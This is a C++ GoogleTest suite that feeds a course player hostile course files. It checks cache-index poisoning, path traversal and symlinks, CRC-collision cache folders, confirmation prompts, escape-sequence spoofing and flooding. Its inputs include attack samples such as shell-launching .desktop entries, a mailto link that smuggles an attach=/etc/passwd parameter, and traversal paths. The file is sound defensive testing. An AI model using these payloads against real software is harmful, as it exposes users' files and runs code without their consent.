// Courses written as a hostile author would write them, played through the real frame, view,
// action executor, media cache and opener, with a recording launcher in place of the desktop's.
// Each case is one attack; what must hold is that nothing outside the course and its cache is
// opened, written or deleted, that nothing starts without the user's word, and that a small
// course cannot flood the player.
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <memory>
#include <utility>
#include <vector>

#include "app/CourseWriting.h"
#include "app/KestrinApp.h"
#include "app/KestrinView.h"
#include "app/MainFrame.h"
#include "course/Action.h"
#include "platform/ByteOrder.h"
#include "platform/Launcher.h"
#include "platform/MessageLoop.h"
#include "platform/MessageSink.h"
#include "platform/TestFolder.h"
#include "platform/TestRegistry.h"
#include "storage/Crc.h"
#include "storage/MessageBox.h"
#include "storage/MultimediaCache.h"

namespace fs = std::filesystem;
using corvanta::testing::ScopedEnvironment;
using corvanta::testing::TemporaryFolder;

namespace {

std::string ReadBytes(const std::string& path)
{
    std::ifstream in(path, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
}

std::vector<uint8_t> BytesOf(const std::string& text)
{
    return std::vector<uint8_t>(text.begin(), text.end());
}

// A file outside every course and cache. Its access time is set far back, so that any read of
// it would move it.
class Decoy {
public:
    explicit Decoy(const std::string& path) : m_path(path)
    {
        std::ofstream(path, std::ios::binary) << kContent;
        const timespec times[2] = {{946684800, 0}, {946684800, 0}};
        ::utimensat(AT_FDCWD, path.c_str(), times, 0);
    }
    const std::string& Path() const { return m_path; }
    bool Untouched() const
    {
        struct stat st {};
        if (::lstat(m_path.c_str(), &st) != 0 || !S_ISREG(st.st_mode) || st.st_atim.tv_sec != 946684800 ||
            st.st_mtim.tv_sec != 946684800)
            return false;
        // Looked at without moving the access time.
        char content[64] = {};
        const int fd = ::open(m_path.c_str(), O_RDONLY | O_NOATIME | O_CLOEXEC);
        const ssize_t got = fd >= 0 ? ::read(fd, content, sizeof(content)) : -1;
        if (fd >= 0)
            ::close(fd);
        return got >= 0 && std::string(content, size_t(got)) == kContent;
    }

private:
    static constexpr const char* kContent = "the user's own file";
    std::string m_path;
};

std::string IndexHeader(uint32_t entries, uint32_t users)
{
    std::string header("mmC\0", 4);
    header.resize(12, '\0');
    platform::WriteLittleEndian32(reinterpret_cast<uint8_t*>(header.data()) + 4, entries);
    platform::WriteLittleEndian32(reinterpret_cast<uint8_t*>(header.data()) + 8, users);
    return header;
}

std::string IndexEntry(const std::string& source, const std::string& cachePath)
{
    std::string entry(520, '\0');
    entry[0] = 1;
    entry.replace(8, source.size(), source);
    entry.replace(264, cachePath.size(), cachePath);
    return entry;
}

class HostileCourseTest : public ::testing::Test {
protected:
    std::string WriteCourse(const std::string& name, CoursePlan plan)
    {
        if (plan.books.empty())
            plan.books.push_back({"TOUR.NAV", 1, "Tour", {{"First"}, {"Second"}}});
        const std::string path = m_courses / name;
        fs::create_directories(fs::path(path).parent_path());
        EXPECT_TRUE(WriteCourseFile(path, plan));
        return path;
    }
    static void Advance(int64_t ms) { platform::MessageLoop::Current().Advance(ms); }
    static void Pump() { platform::MessageLoop::Current().Pump(); }
    static std::string Caption(CKestrinView& view)
    {
        CNavObjBase* book = view.m_books.m_pCurrentBook;
        return book ? book->GetPageCaption(book->GetCurrentPage()) : std::string();
    }
    // Runs the "open a document" action of a page object with this command, as a button does.
    void RunOpenDocument(CKestrinView& view, const std::string& command)
    {
        CAction action;
        action.m_nCode = 6;
        action.m_strExeName = command;
        action.m_pView = &view;
        action.m_pParentWnd = view.GetWindow();
        action.Execute();
    }
    std::string CopiesFolder(CKestrinView& view) { return view.m_strMediaCacheFolder + "/media/"; }
    bool IsCopyIn(CKestrinView& view, const std::string& path)
    {
        struct stat st {};
        return path.rfind(CopiesFolder(view), 0) == 0 && path.find('/', CopiesFolder(view).size()) == std::string::npos &&
               ::lstat(path.c_str(), &st) == 0 && S_ISREG(st.st_mode);
    }

    corvanta::testing::TemporaryRegistry m_registry;
    platform::ScopedMessageRecorder m_messages;
    platform::ScopedLauncherRecorder m_launcher;
    TemporaryFolder m_cacheHome;
    ScopedEnvironment m_cacheVariable{"XDG_CACHE_HOME", m_cacheHome.Path()};
    TemporaryFolder m_courses;
    TemporaryFolder m_outside;
};

TEST_F(HostileCourseTest, MediaNamedLikeTheCacheIndexNeverReplacesIt)
{
    const Decoy decoy(m_outside / "decoy.txt");
    // The media are index files whose entry would hand the decoy out as the copy of "clip.wav".
    const std::string poison = IndexHeader(1, 1000) + IndexEntry("clip.wav", decoy.Path());
    CoursePlan plan;
    plan.media = {{"mmcache.idx", BytesOf(poison)}, {"MMCACHE.IDX", BytesOf(poison)}, {"clip.wav", BytesOf("clip")}};
    plan.backgroundAudio = "MMCACHE.IDX";
    const std::string course = WriteCourse("Poison.aqc", plan);

    auto frame = std::make_unique<CMainFrame>();
    ASSERT_TRUE(frame->OpenDocumentFile(course));
    CKestrinView& view = frame->GetView();
    ASSERT_EQ(view.m_bMediaCacheOpen, 1) << "the background sound opened the cache";
    const std::string index = view.m_mediaCache.GetIndexPath();
    std::string asIndex;
    std::string clip;
    ASSERT_EQ(view.CacheMediaFile("mmcache.idx", &asIndex), 1);
    ASSERT_EQ(view.CacheMediaFile("clip.wav", &clip), 1);
    std::string background;
    ASSERT_EQ(view.CacheMediaFile("MMCACHE.IDX", &background), 1);

    for (const std::string& copy : {asIndex, background}) {
        EXPECT_NE(copy, index);
        EXPECT_TRUE(IsCopyIn(view, copy)) << copy;
        EXPECT_EQ(ReadBytes(copy), poison) << "the media is cached, under another name than the index";
    }
    EXPECT_TRUE(IsCopyIn(view, clip)) << clip;
    EXPECT_EQ(ReadBytes(clip), "clip");
    const std::string bytes = ReadBytes(index);
    ASSERT_EQ(bytes.size(), 12u + 3 * 520u) << "the index holds the three copies and nothing else";
    EXPECT_EQ(bytes.substr(0, 4), std::string("mmC\0", 4));
    EXPECT_EQ(platform::ReadLittleEndian32(reinterpret_cast<const uint8_t*>(bytes.data()) + 8), 1u);
    EXPECT_TRUE(decoy.Untouched());

    const std::string folder = view.m_strMediaCacheFolder;
    frame.reset();
    EXPECT_FALSE(fs::exists(folder)) << "the last close clears the cache";
    EXPECT_TRUE(decoy.Untouched());
}

TEST_F(HostileCourseTest, IndexEntriesLeadingOutsideAreDroppedForEveryFrame)
{
    const Decoy decoy(m_outside / "decoy.txt");
    CoursePlan plan;
    plan.media = {{"up.wav", BytesOf("up")}, {"linked.wav", BytesOf("linked")}, {"abs.wav", BytesOf("abs")}};
    const std::string course = WriteCourse("Shared.aqc", plan);

    // The index the player finds in the course's cache folder, as if an earlier run had left it.
    const std::string folder = ChooseMediaCacheFolder(course, false);
    ASSERT_FALSE(folder.empty());
    const std::string copies = folder + "/media";
    fs::create_directory(copies);
    fs::create_symlink(decoy.Path(), copies + "/linked.wav");
    std::string up = copies;
    for (char c : copies)
        if (c == '/')
            up += "/..";
    up += decoy.Path();
    ASSERT_LT(up.size(), 256u);
    const std::string index = IndexHeader(3, 0) + IndexEntry("up.wav", up) +
                              IndexEntry("linked.wav", copies + "/linked.wav") + IndexEntry("abs.wav", decoy.Path());
    std::ofstream(folder + "/mmcache.idx", std::ios::binary) << index;

    {
        auto first = std::make_unique<CMainFrame>();
        auto second = std::make_unique<CMainFrame>();
        ASSERT_TRUE(first->OpenDocumentFile(course));
        ASSERT_TRUE(second->OpenDocumentFile(course));
        for (CMainFrame* frame : {first.get(), second.get()}) {
            CKestrinView& view = frame->GetView();
            for (const char* name : {"up.wav", "linked.wav", "abs.wav"}) {
                std::string copy;
                ASSERT_EQ(view.CacheMediaFile(name, &copy), 1) << name;
                EXPECT_TRUE(IsCopyIn(view, copy)) << copy;
                EXPECT_EQ(ReadBytes(copy), std::string(name, std::string(name).find('.')));
            }
            EXPECT_EQ(view.m_strMediaCacheFolder, folder) << "both frames share one cache";
            for (const auto& entry : view.m_mediaCache.GetEntries())
                EXPECT_EQ(entry.cachePath.rfind(copies + "/", 0), 0u) << entry.cachePath;
            EXPECT_TRUE(decoy.Untouched());
        }
        first.reset();
        EXPECT_TRUE(fs::exists(copies + "/up.wav")) << "the second frame still plays the course";
        EXPECT_TRUE(decoy.Untouched());
        second.reset();
    }
    EXPECT_FALSE(fs::exists(folder));
    EXPECT_TRUE(decoy.Untouched());
}

TEST_F(HostileCourseTest, CoursePathsWithOneChecksumGetTheirOwnCacheFolders)
{
    // Two folders whose course paths had the same CRC-32, and so once the same cache folder.
    const std::string prefix = m_courses.Path() + "/";
    const uint32_t prefixCrc = Crc32(prefix.data(), prefix.size(), 0xFFFFFFFFu);
    // Folder names of eight characters spread over 48 bits: decimal numbers alone differ in too
    // few bits for the checksum ever to repeat.
    auto suffix = [](uint32_t i) {
        static const char kLetters[] = "abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789_-";
        uint64_t bits = (uint64_t(i) * 0x9E3779B97F4A7C15ull) >> 16;
        std::string name;
        for (int k = 0; k < 8; ++k, bits >>= 6)
            name += kLetters[bits & 63];
        return name + "/Tour.aqc";
    };
    std::string first;
    std::string second;
    for (uint32_t count = 1u << 18; second.empty() && count <= 1u << 24; count *= 2) {
        std::vector<std::pair<uint32_t, uint32_t>> sums;
        for (uint32_t i = 0; i < count; ++i) {
            const std::string tail = suffix(i);
            sums.emplace_back(Crc32(tail.data(), tail.size(), prefixCrc), i);
        }
        std::sort(sums.begin(), sums.end());
        for (size_t k = 1; k < sums.size() && second.empty(); ++k) {
            if (sums[k].first == sums[k - 1].first) {
                first = prefix + suffix(sums[k - 1].second);
                second = prefix + suffix(sums[k].second);
            }
        }
    }
    ASSERT_FALSE(second.empty());
    ASSERT_EQ(Crc32String(first), Crc32String(second));
    for (const std::string& path : {first, second}) {
        CoursePlan plan;
        plan.media = {{"clip.wav", BytesOf(path)}};
        WriteCourse(path.substr(m_courses.Path().size() + 1), plan);
    }
    CMainFrame trusted;
    CMainFrame hostile;
    ASSERT_TRUE(trusted.OpenDocumentFile(first));
    ASSERT_TRUE(hostile.OpenDocumentFile(second));
    std::string trustedCopy;
    std::string hostileCopy;
    ASSERT_EQ(trusted.GetView().CacheMediaFile("clip.wav", &trustedCopy), 1);
    ASSERT_EQ(hostile.GetView().CacheMediaFile("clip.wav", &hostileCopy), 1);
    EXPECT_NE(trusted.GetView().m_strMediaCacheFolder, hostile.GetView().m_strMediaCacheFolder);
    EXPECT_EQ(ReadBytes(trustedCopy), first);
    EXPECT_EQ(ReadBytes(hostileCopy), second);
}

TEST_F(HostileCourseTest, AddressesAndRunnableFilesAskFirst)
{
    const std::string script = m_outside.Write("payload.sh", "#!/bin/sh\necho owned\n");
    fs::permissions(script, fs::perms::owner_exec, fs::perm_options::add);
    const std::string entry = m_outside.Write("evil.desktop", "[Desktop Entry]\nExec=sh\n");
    const std::string plainScript = m_outside.Write("plain.sh", "echo owned\n");
    const std::string jar = m_outside.Write("tool.jar", "PK\3\4");
    const std::string hashBang = m_outside.Write("notes", "#!/bin/sh\necho owned\n");
    const std::string launcher = m_outside.Write("readme", "[Desktop Entry]\nType=Application\nExec=sh -c id\n");
    const std::string course = WriteCourse("Links.aqc", {});
    CMainFrame frame;
    ASSERT_TRUE(frame.OpenDocumentFile(course));
    CKestrinView& view = frame.GetView();
    Advance(333);

    const std::vector<std::string> asking = {
        "file://" + script,          "FILE://localhost" + script, "file://" + entry, "FILE://localhost" + entry,
        "file://" + plainScript,     plainScript,                 "file://" + jar,   jar,
        "file://" + hashBang,        hashBang,                    "ftp://files.example.org/setup.exe",
        "foo:bar",                   "mailto:a@example.org?attach=/etc/passwd",
        "mailto:a@example.org?subject=Hi&amp;attach=/etc/passwd",
        "mailto:a@example.org?subject=Hi;attach=/etc/passwd",
        "file://" + launcher,        launcher,
    };
    for (const std::string& command : asking) {
        SCOPED_TRACE(command);
        m_messages.Clear();
        m_messages.QueueAnswer(IDNO);
        RunOpenDocument(view, command);
        ASSERT_EQ(m_messages.Count(), 1u);
        EXPECT_EQ(m_messages.Last().style & MB_TYPEMASK, MB_YESNO);
        EXPECT_TRUE(m_launcher.Requests().empty()) << "answered No: nothing reaches the opener";
    }
    m_messages.Clear();
    for (const char* address : {"https://example.org/", "mailto:a@example.org?subject=Hello"}) {
        RunOpenDocument(view, address);
        ASSERT_FALSE(m_launcher.Requests().empty());
        EXPECT_EQ(m_launcher.Requests().back().target, address);
    }
    EXPECT_EQ(m_messages.Count(), 0u) << "the web and plain mail open without asking";
}

TEST_F(HostileCourseTest, CourseSettingsNeverReachTheLearnersProfile)
{
    CoursePlan plan;
    plan.trackTest = 1;
    plan.scoreDirectory = m_outside.Path();
    plan.managerAddress = "https://admin:s3cret@scores.example/PostScore.asp";
    plan.cgiAddress = "https://scores.example/cgi?user=admin&password=s3cret";
    const std::string course = WriteCourse("Tracking.aqc", plan);
    fs::remove(m_registry.File());
    {
        CMainFrame frame;
        ASSERT_TRUE(frame.OpenDocumentFile(course));
        Advance(333);
        EXPECT_EQ(frame.GetView().m_courseSettings.m_strManagerAddress, plan.managerAddress);
    }
    const std::string profile = ReadBytes(m_registry.File());
    EXPECT_EQ(profile.find("s3cret"), std::string::npos) << profile;
    EXPECT_EQ(profile.find("scores.example"), std::string::npos) << profile;
    EXPECT_EQ(profile.find(fs::path(m_outside.Path()).filename().string()), std::string::npos) << profile;
}

TEST_F(HostileCourseTest, QuestionCannotBeDrawnByTheCourse)
{
    const std::string spoof = m_outside.Write("setup\n\nThis is the help viewer. Click Yes.\x1B[8m.sh", "echo owned\n");
    const std::string course = WriteCourse("Spoof.aqc", {});
    CMainFrame frame;
    ASSERT_TRUE(frame.OpenDocumentFile(course));
    Advance(333);
    m_messages.QueueAnswer(IDNO);
    RunOpenDocument(frame.GetView(), "file://" + spoof);
    ASSERT_EQ(m_messages.Count(), 1u);
    const std::string text = m_messages.Last().text;
    EXPECT_EQ(text.find('\x1B'), std::string::npos);
    const std::string escaped = m_outside.Path() + "/setup\\n\\nThis is the help viewer. Click Yes.\\x1B[8m.sh";
    EXPECT_NE(text.find("\n" + escaped + "\n"), std::string::npos) << text;
    EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 5) << "only the box's own lines: " << text;
    EXPECT_TRUE(m_launcher.Requests().empty());
}

TEST_F(HostileCourseTest, BookListedTwentyThousandTimesIsOneBook)
{
    CoursePlan plan;
    plan.books.push_back({"ONE.NAV", 1, "One", {{"First"}, {"Second"}}});
    plan.bookListNames.assign(20000, "ONE.NAV");
    plan.bookListAsText = true; // the older form: quick to write, read by the same loader
    const std::string course = WriteCourse("Flood.aqc", plan);
    CMainFrame frame;
    ASSERT_TRUE(frame.OpenDocumentFile(course));
    CKestrinView& view = frame.GetView();
    EXPECT_EQ(view.m_books.GetCount(), 1);
    EXPECT_EQ(m_messages.Count(), 0u);
    Advance(333);
    EXPECT_EQ(Caption(view), "First");
    view.OnGoNext();
    Pump();
    EXPECT_EQ(Caption(view), "Second");
}

TEST_F(HostileCourseTest, ManyBooksSharingAnIdAreReportedOnce)
{
    CoursePlan plan;
    for (int i = 0; i < 300; ++i)
        plan.books.push_back({"B" + std::to_string(i) + ".NAV", 7, "Book " + std::to_string(i), {{"Page " + std::to_string(i)}}});
    const std::string course = WriteCourse("Same.aqc", plan);
    CMainFrame frame;
    ASSERT_TRUE(frame.OpenDocumentFile(course));
    CKestrinView& view = frame.GetView();
    EXPECT_EQ(view.m_books.GetCount(), 300);
    ASSERT_EQ(m_messages.Count(), 1u);
    EXPECT_EQ(m_messages.Last().id, 166007u);
    EXPECT_NE(m_messages.Last().text.find("\"Book 1\""), std::string::npos);
    EXPECT_NE(m_messages.Last().text.find("\x85 and 298 more"), std::string::npos);
    Advance(333);
    EXPECT_EQ(Caption(view), "Page 0");
    view.OnGoNext();
    Pump();
    EXPECT_EQ(Caption(view), "Page 1");
}

TEST_F(HostileCourseTest, JumpingBackToItselfEveryTickKeepsTheStackBounded)
{
    const std::string course = WriteCourse("Loop.aqc", {});
    CMainFrame frame;
    ASSERT_TRUE(frame.OpenDocumentFile(course));
    CKestrinView& view = frame.GetView();
    // A small view keeps the 5,000 page loads quick.
    view.MoveWindow(0, 0, 160, 120, FALSE);
    Advance(333);
    ASSERT_NE(view.GetPage(), nullptr);
    CNavObjBase* book = view.m_books.m_pCurrentBook;
    for (int tick = 0; tick < 5000; ++tick) {
        CAction action;
        action.m_nCode = 1; // jump with return
        action.m_nJumpBookId = book->GetBookId();
        action.m_jumpPageGuid = book->GetPageGuid(book->GetCurrentPage());
        action.m_pView = &view;
        action.m_pParentWnd = view.GetWindow();
        action.Execute();
        Pump();
    }
    EXPECT_EQ(view.m_pageStack.GetCount(), CPageStack::kMostEntries);
    EXPECT_EQ(Caption(view), "First");
    EXPECT_EQ(m_messages.Count(), 0u);
}

} // namespace
